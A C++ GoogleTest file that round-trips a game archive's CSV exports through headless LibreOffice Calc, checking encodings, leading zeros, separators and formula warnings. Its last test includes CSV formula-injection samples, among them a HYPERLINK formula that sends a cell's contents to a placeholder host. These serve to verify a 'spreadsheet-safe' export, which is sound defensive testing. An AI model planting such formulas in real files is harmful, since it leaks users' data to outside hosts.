// A real spreadsheet between export and import: LibreOffice Calc, headless. With every column
// imported as text the archive comes back byte for byte, by commas or by semicolons; with the
// spreadsheet's defaults, the import's dry run lists exactly the records that the spreadsheet
// changed. Skipped, with the reason, where soffice is not installed.
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <set>
#include <string>
#include <vector>

#include "companion.h"

namespace {

using namespace harness;
using companion::run_csv;

std::string find_soffice() {
  for (const char* place :
       {"/usr/bin/soffice", "/usr/local/bin/soffice", "/opt/libreoffice/program/soffice"})
    if (::access(place, X_OK) == 0) return place;
  return "";
}

// Converts `file` to `format` into `directory` with soffice, in a profile of the test's own
// (soffice writes one at its first start), within a bounded time.
void convert(const TempDir& dir, const std::string& soffice, const std::vector<std::string>& how,
             const std::string& file, const std::string& directory) {
  RunOptions options;
  options.executable = soffice;
  options.arguments = {"-env:UserInstallation=file://" + (dir / "profile"), "--headless",
                       "--norestore"};
  options.arguments.insert(options.arguments.end(), how.begin(), how.end());
  options.arguments.insert(options.arguments.end(), {"--outdir", directory, file});
  options.environment = {"HOME=" + dir.path};
  options.timeout_seconds = 180;
  RunResult r = run(dir.path, "", options);
  ASSERT_FALSE(r.timed_out) << "soffice did not end in time";
  ASSERT_EQ(r.status, 0) << r.out << r.err;
}

// The rows of a CSV text, its fields unquoted.
std::vector<std::vector<std::string>> rows_of(const std::string& text) {
  std::vector<std::vector<std::string>> rows(1, std::vector<std::string>(1));
  bool quoted = false;
  for (std::size_t i = 0; i < text.size(); ++i) {
    char c = text[i];
    std::string& field = rows.back().back();
    if (quoted) {
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        field += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == ',') {
      rows.back().emplace_back();
    } else if (c == '\n') {
      rows.emplace_back(1);
    } else if (c != '\r') {
      field += c;
    }
  }
  if (rows.back() == std::vector<std::string>(1)) rows.pop_back();
  return rows;
}

// The numbers of the records that the dry run says differ.
std::set<std::size_t> records_told(const std::string& out) {
  std::set<std::size_t> told;
  for (std::size_t at = out.find("\nrecord "); at != std::string::npos;
       at = out.find("\nrecord ", at + 1))
    told.insert(std::stoul(out.substr(at + 8)));
  return told;
}

TEST(CsvSpreadsheet, LibreOfficeCalcWithTextColumnsGivesTheArchiveBackAndItsDefaultsAreShown) {
  const std::string soffice = find_soffice();
  if (soffice.empty())
    GTEST_SKIP() << "soffice is not installed (Debian: apt-get install libreoffice-calc-nogui)";
  const std::string games =
      game_record("3", "1990", "08", "007") + game_record("3", "1990", "9", "=1+1") +
      game_record("3", "1990", "9", "1/2") + game_record("3", "1990", "8", "Caff\x8A") +
      game_record("4", "1990", "7", "Zelda") + game_record("4", "1990", "7", "+39 Punti") +
      game_record("4", "1990", "7", " lead, and \"quote\"") + game_record("4", "1990", "6", "1942");
  ArchiveDir archive(games, "");
  TempDir work;
  RunResult exported = run_csv(archive.dir.path, {"export", "games", work / "giochi.csv"});
  ASSERT_EQ(exported.status, 0) << exported.err;
  const std::string csv = work / "giochi.csv";
  EXPECT_EQ(exported.err,
            companion::errors(
                {csv + ": 2 fields begin as a formula does (= + - @, a tab or a CR first), which a "
                       "spreadsheet may run: record 2 (row 3): titolo: \u00AB=1+1\u00BB; record 6 "
                       "(row 7): titolo: \u00AB+39 Punti\u00BB",
                 csv + ": 3 fields would be taken by a spreadsheet as a number or a date, losing "
                       "leading zeros: record 1 (row 2): voto: \u00AB"
                       "08\u00BB; record 1 (row 2): titolo: \u00AB"
                       "007\u00BB; record 3 (row 4): titolo: \u00AB"
                       "1/2\u00BB",
                 csv + ": open it with every column as text to keep them, or export with "
                       "--spreadsheet-safe (see vekarchive-csv(1))"}));

  // Every column as text (format 2), comma, quote, UTF-8 (76), from the first line; back to CSV
  // with the same separator, quote and character set.
  const std::vector<std::string> as_text = {"--infilter=CSV:44,34,76,1,1/2/2/2/3/2/4/2",
                                            "--convert-to", "xlsx"};
  const std::vector<std::string> to_csv = {"--convert-to",
                                           "csv:Text - txt - csv (StarCalc):44,34,76,1"};
  std::filesystem::create_directories(work / "text");
  std::filesystem::create_directories(work / "text-back");
  ASSERT_NO_FATAL_FAILURE(convert(work, soffice, as_text, work / "giochi.csv", work / "text"));
  ASSERT_NO_FATAL_FAILURE(
      convert(work, soffice, to_csv, work / "text/giochi.xlsx", work / "text-back"));
  RunResult back =
      run_csv(archive.dir.path, {"import", "games", work / "text-back/giochi.csv", "--replace"});
  ASSERT_EQ(back.status, 0) << back.err;
  EXPECT_NE(back.out.find("; no record differs from the list it holds, so nothing was written\n"),
            std::string::npos)
      << back.out;
  EXPECT_EQ(read_file(archive.dir / "games.dat"), games);

  // The spreadsheet's defaults: the dry run tells exactly the records that came back changed.
  // Its default character set is not UTF-8, so the list goes without its "\x8A" first.
  const std::string ascii = games.substr(0, 3 * kGameRecord) + games.substr(4 * kGameRecord);
  ArchiveDir plain(ascii, "");
  ASSERT_EQ(run_csv(plain.dir.path, {"export", "games", work / "ascii.csv"}).status, 0);
  std::filesystem::create_directories(work / "default");
  std::filesystem::create_directories(work / "default-back");
  for (const char* name : {"giochi", "ascii"}) {
    ASSERT_NO_FATAL_FAILURE(convert(work, soffice, {"--convert-to", "xlsx"},
                                    work / (std::string(name) + ".csv"), work / "default"));
    ASSERT_NO_FATAL_FAILURE(convert(work, soffice, to_csv,
                                    work / ("default/" + std::string(name) + ".xlsx"),
                                    work / "default-back"));
  }
  auto sent = rows_of(read_file(work / "ascii.csv"));
  auto received = rows_of(read_file(work / "default-back/ascii.csv"));
  ASSERT_EQ(sent.size(), received.size());
  std::set<std::size_t> changed;
  for (std::size_t i = 1; i < sent.size(); ++i)
    if (sent[i] != received[i]) changed.insert(i);
  EXPECT_TRUE(changed.count(1) == 1 && changed.count(2) == 1)
      << "the spreadsheet kept 007 and =1+1: " << read_file(work / "default-back/ascii.csv");
  RunResult dry = run_csv(plain.dir.path, {"import", "games", work / "default-back/ascii.csv",
                                           "--replace", "--dry-run"});
  EXPECT_EQ(dry.status, 0) << dry.err;
  EXPECT_EQ(records_told(dry.out), changed) << dry.out;
  EXPECT_EQ(read_file(plain.dir / "games.dat"), ascii);

  // What the defaults made of "Caff\xC3\xA8" is no text of code page 437: the import names the
  // row and changes nothing.
  const std::string mangled = work / "default-back/giochi.csv";
  if (rows_of(read_file(mangled))[4] != rows_of(read_file(work / "giochi.csv"))[4]) {
    RunResult refused = run_csv(archive.dir.path, {"import", "games", mangled, "--replace"});
    EXPECT_EQ(refused.status, 1);
    EXPECT_NE(refused.err.find(mangled + ":5:"), std::string::npos) << refused.err;
    EXPECT_EQ(read_file(archive.dir / "games.dat"), games);
  }
}

// Semicolons, as a spreadsheet in an Italian locale writes them, both ways: the export's, read
// with every column as text and saved back with semicolons, is the archive byte for byte.
TEST(CsvSpreadsheet, LibreOfficeCalcWithSemicolonsGivesTheArchiveBack) {
  const std::string soffice = find_soffice();
  if (soffice.empty())
    GTEST_SKIP() << "soffice is not installed (Debian: apt-get install libreoffice-calc-nogui)";
  const std::string games =
      game_record("3", "1990", "08", "007") + game_record("3", "1990", "9", "Caff\x8A; corretto") +
      game_record("4", "1990", "7", "Uno, due; \"tre\"") + game_record("4", "1990", "6", "1,5") +
      game_record("4", "1990", "6", " spazi ") + game_record("5", "1991", "", "");
  ArchiveDir archive(games, "");
  TempDir work;
  RunResult exported =
      run_csv(archive.dir.path, {"export", "games", work / "giochi.csv", "--separator", ";"});
  ASSERT_EQ(exported.status, 0) << exported.err;
  ASSERT_EQ(read_file(work / "giochi.csv").rfind("mese;anno;voto;titolo\r\n", 0), 0u);

  // Every column as text, semicolon (59), quote, UTF-8 (76), from the first line; back to CSV
  // with the same separator, quote and character set.
  std::filesystem::create_directories(work / "text");
  std::filesystem::create_directories(work / "text-back");
  ASSERT_NO_FATAL_FAILURE(
      convert(work, soffice, {"--infilter=CSV:59,34,76,1,1/2/2/2/3/2/4/2", "--convert-to", "xlsx"},
              work / "giochi.csv", work / "text"));
  ASSERT_NO_FATAL_FAILURE(convert(work, soffice,
                                  {"--convert-to", "csv:Text - txt - csv (StarCalc):59,34,76,1"},
                                  work / "text/giochi.xlsx", work / "text-back"));
  const std::string back = read_file(work / "text-back/giochi.csv");
  // Text cells come back quoted, the names of the header too.
  EXPECT_EQ(back.rfind("\"mese\";\"anno\";\"voto\";\"titolo\"", 0), 0u) << back;
  RunResult imported =
      run_csv(archive.dir.path, {"import", "games", work / "text-back/giochi.csv", "--replace"});
  ASSERT_EQ(imported.status, 0) << imported.err;
  EXPECT_NE(
      imported.out.find("; no record differs from the list it holds, so nothing was written\n"),
      std::string::npos)
      << imported.out;
  EXPECT_EQ(read_file(archive.dir / "games.dat"), games);
  // Into an archive of its own, it is the list.
  ArchiveDir other(game_record("1", "1", "1", "other"), "");
  RunResult into_other =
      run_csv(other.dir.path, {"import", "games", work / "text-back/giochi.csv", "--replace"});
  EXPECT_EQ(into_other.status, 0) << into_other.err;
  EXPECT_EQ(read_file(other.dir / "games.dat"), games);
}

}  // namespace

// The spreadsheet-safe form through the spreadsheet's default import: a formula that would send
// a cell to a stranger's host stays the text it is, and what comes back, by either way the
// spreadsheet treats the apostrophes, is the list itself; straight back, the form is undone
// exactly, a title that begins with an apostrophe too.
TEST(CsvSpreadsheet, ASpreadsheetSafeExportKeepsFormulasAsTextUnderTheDefaults) {
  const std::string soffice = find_soffice();
  if (soffice.empty())
    GTEST_SKIP() << "soffice is not installed (Debian: apt-get install libreoffice-calc-nogui)";
  const std::string link = R"(=HYPERLINK("http://example.invalid/?"&A1;"click"))";
  const std::string games =
      game_record("3", "1990", "9", link) + game_record("3", "1990", "9", "=INFO(\"system\")") +
      game_record("03", "1990", "+8", "'Allo 'Allo") + game_record("4", "1990", "7", "Zelda");
  ArchiveDir archive(games, "");
  TempDir work;
  RunResult exported =
      run_csv(archive.dir.path, {"export", "games", work / "safe.csv", "--spreadsheet-safe"});
  ASSERT_EQ(exported.status, 0) << exported.err;
  EXPECT_NE(exported.err.find("not the list byte for byte"), std::string::npos) << exported.err;

  std::filesystem::create_directories(work / "default");
  std::filesystem::create_directories(work / "default-back");
  ASSERT_NO_FATAL_FAILURE(
      convert(work, soffice, {"--convert-to", "xlsx"}, work / "safe.csv", work / "default"));
  ASSERT_NO_FATAL_FAILURE(convert(work, soffice,
                                  {"--convert-to", "csv:Text - txt - csv (StarCalc):44,34,76,1"},
                                  work / "default/safe.xlsx", work / "default-back"));
  // The sheet itself holds no formula: the title is a text cell.
  std::filesystem::create_directories(work / "sheet");
  RunOptions unzip;
  unzip.executable = "/usr/bin/unzip";
  unzip.arguments = {"-o", "-q", work / "default/safe.xlsx", "-d", work / "sheet"};
  RunResult unzipped = run(work.path, "", unzip);
  if (unzipped.status == 0) {
    std::string sheet = read_file(work / "sheet/xl/worksheets/sheet1.xml");
    EXPECT_EQ(sheet.find("<f>"), std::string::npos) << sheet;
    EXPECT_EQ(sheet.find("<f "), std::string::npos) << sheet;
  }
  auto back = rows_of(read_file(work / "default-back/safe.csv"));
  ASSERT_EQ(back.size(), 5u) << read_file(work / "default-back/safe.csv");
  EXPECT_NE(back[1][3].find("HYPERLINK(\"http://example.invalid/?\"&A1;\"click\")"),
            std::string::npos)
      << back[1][3];
  EXPECT_NE(back[2][3].find("INFO(\"system\")"), std::string::npos) << back[2][3];
  RunResult dry = run_csv(archive.dir.path, {"import", "games", work / "default-back/safe.csv",
                                             "--replace", "--dry-run"});
  EXPECT_EQ(dry.status, 0) << dry.err;
  EXPECT_NE(dry.out.find("; 0 records differ from the list it holds"), std::string::npos)
      << dry.out;

  // Straight back, with nothing between.
  ArchiveDir other(game_record("1", "1", "1", "other"), "");
  RunResult imported = run_csv(other.dir.path, {"import", "games", work / "safe.csv", "--replace"});
  EXPECT_EQ(imported.status, 0) << imported.err;
  EXPECT_EQ(read_file(other.dir / "games.dat"), games);
}
